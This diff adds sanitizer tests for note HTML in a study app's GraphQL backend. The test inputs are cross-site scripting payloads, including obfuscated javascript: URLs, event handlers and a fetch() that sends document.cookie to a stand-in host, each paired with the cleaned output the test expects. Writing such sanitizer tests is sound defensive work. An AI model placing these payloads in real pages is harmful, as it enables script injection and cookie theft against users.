@@ -18,6 +18,7 @@ import {
   type Role,
   type World,
 } from './fixtures.ts';
+import { cleanNoteHtml } from '../../src/graphql/resolvers/study/noteHtml.ts';
 
 let world: World;
 beforeAll(async () => {
@@ -235,5 +236,57 @@ describe('who may read and write a note', () => {
     for (const user of [OWNER, undefined]) {
       expect(await world.call(user, queries.getNote, { noteId: uuid() })).toEqual({ data: { getNote: null } });
     }
+  });
+});
+
+describe('note HTML is cleaned on write with the editor\'s allowlists', () => {
+  const cases: Array<[string, string, string]> = [
+    ['a script', '<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
+    ['an image without a usable source', '<img src=x onerror=alert(1)>', ''],
+    ['an event handler on an image', '<img src="https://e.example/a.png" onerror="alert(1)" width="40">', '<img width="40" src="https://e.example/a.png" referrerpolicy="no-referrer">'],
+    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['a script address behind references', '<a href="jav&#x61;script&colon;alert(1)">x</a><a href=" java\tscript:alert(1)">y</a>', '<a>x</a><a>y</a>'],
+    ['a web address', '<a href="https://e.example/?a=1&amp;b=2" target="_blank">x</a>', '<a href="https://e.example/?a=1&amp;b=2">x</a>'],
+    ['styles', '<p style="color: red; background: url(javascript:x); position: fixed; font-weight: bold !important">t</p>', '<p style="color: red; font-weight: bold">t</p>'],
+    ['a style hidden behind references', '<p style="background-color: u&#114;l(https://e.example/t)">t</p>', '<p>t</p>'],
+    ['foreign content', '<svg><script>alert(1)</script><a href="https://x">x</a></svg><math><mi xlink:href="javascript:alert(1)">m</mi></math><p>ok</p>', '<p>ok</p>'],
+    ['frames, forms and style sheets', '<iframe src="https://e.example"></iframe><form><input name="q"><button>b</button></form><style>p{}</style><link rel="stylesheet" href="https://e.example/s.css"><p>a</p>', '<p>a</p>'],
+    ['raw text that looks like markup', '<textarea><script>alert(1)</script></textarea><title></title><img src=x></title><p>a</p>', '<p>a</p>'],
+    ['handlers on allowed elements', '<div onclick="x" id="y" class="z" data-k="v">a</div>', '<div>a</div>'],
+    ['comments and declarations', '<!doctype html><!-- <script>alert(1)</script> --><?xml x?><p>a</p>', '<p>a</p>'],
+    ['an attribute that tries to break out', '<p title="&quot;><script>alert(1)</script>">x</p>', '<p title="&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;">x</p>'],
+    ['text with brackets and references', '<p>1 < 2 & 3 > 2 &amp; &copy; &#169;</p>', '<p>1 &lt; 2 &amp; 3 &gt; 2 &amp; &copy; &#169;</p>'],
+    ['a tag name that hides another', '<scr<script>ipt>alert(1)</script>', 'ipt&gt;alert(1)'],
+    ['unknown wrappers', '<html><body><article><section><p>a</p></section></article></body></html>', '<p>a</p>'],
+    ['unclosed and stray tags', '<b>bold<i>both</b> after</p>', '<b>bold<i>both</i></b> after'],
+    ['paragraphs and items a browser would end', '<p>one<p>two<ul><li>a<li>b</ul>', '<p>one</p><p>two</p><ul><li>a</li><li>b</li></ul>'],
+    ['checked attribute values', '<ol start="3" type="a" reversed><li value="x">a</li></ol><font color="red" face="Arial" size="9">f</font><td colspan="2" rowspan="99999">c</td>', '<ol start="3" type="a"><li>a</li></ol><font color="red" face="Arial">f</font><td colspan="2">c</td>'],
+    ['pictures inside the note', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot"><img src="data:text/html;base64,PHNjcmlwdD4=">', '<img alt="dot" src="data:image/png;base64,iVBORw0KGgo=" referrerpolicy="no-referrer">'],
+    ['a tag cut off at the end', '<p>a</p><img src="https://e.example/x.png" onerror="', '<p>a</p>'],
+  ];
+
+  test.each(cases)('%s', (_name, html, clean) => {
+    expect(cleanNoteHtml(html)).toBe(clean);
+    // Cleaning what is clean changes nothing.
+    expect(cleanNoteHtml(clean)).toBe(clean);
+  });
+
+  test('what the editor writes is kept as written', () => {
+    const html =
+      '<h1>Cells<br></h1><p><b>Mitochondria</b> make <i>energy</i>&nbsp;&amp; heat.</p><ul><li>one</li><li><span style="color: rgb(255, 0, 0)">two</span></li></ul>' +
+      '<table><tbody><tr><th colspan="2">Organelle</th></tr><tr><td>Nucleus</td><td>DNA</td></tr></tbody></table><blockquote>q</blockquote><pre><code>x &lt; y</code></pre><hr>';
+    expect(cleanNoteHtml(html)).toBe(html);
+  });
+
+  test('a guest reads a public note as it was cleaned, with the hash of what was stored', async () => {
+    const dirty = '<p onmouseover="steal()">Cells<img src=x onerror="fetch(`https://e.example/`+document.cookie)"></p><script>steal()</script>';
+    const created = await world.ok(OWNER, mutations.createNote, noteInput({ public: true, content: dirty }));
+    const read = await world.ok(undefined, queries.getNote, { noteId: created.noteId });
+    expect(read.content).toBe('<p>Cells</p>');
+    expect(created.hash).toBe(sha256('<p>Cells</p>'));
+
+    const updated = await world.ok(OWNER, mutations.updateNote, { noteId: created.noteId, userId: OWNER, content: '<p>ok</p><iframe src="https://e.example"></iframe>' });
+    expect([updated.content, updated.hash]).toEqual(['<p>ok</p>', sha256('<p>ok</p>')]);
+    expect((await world.ok(undefined, queries.getNote, { noteId: created.noteId })).content).toBe('<p>ok</p>');
   });
 });
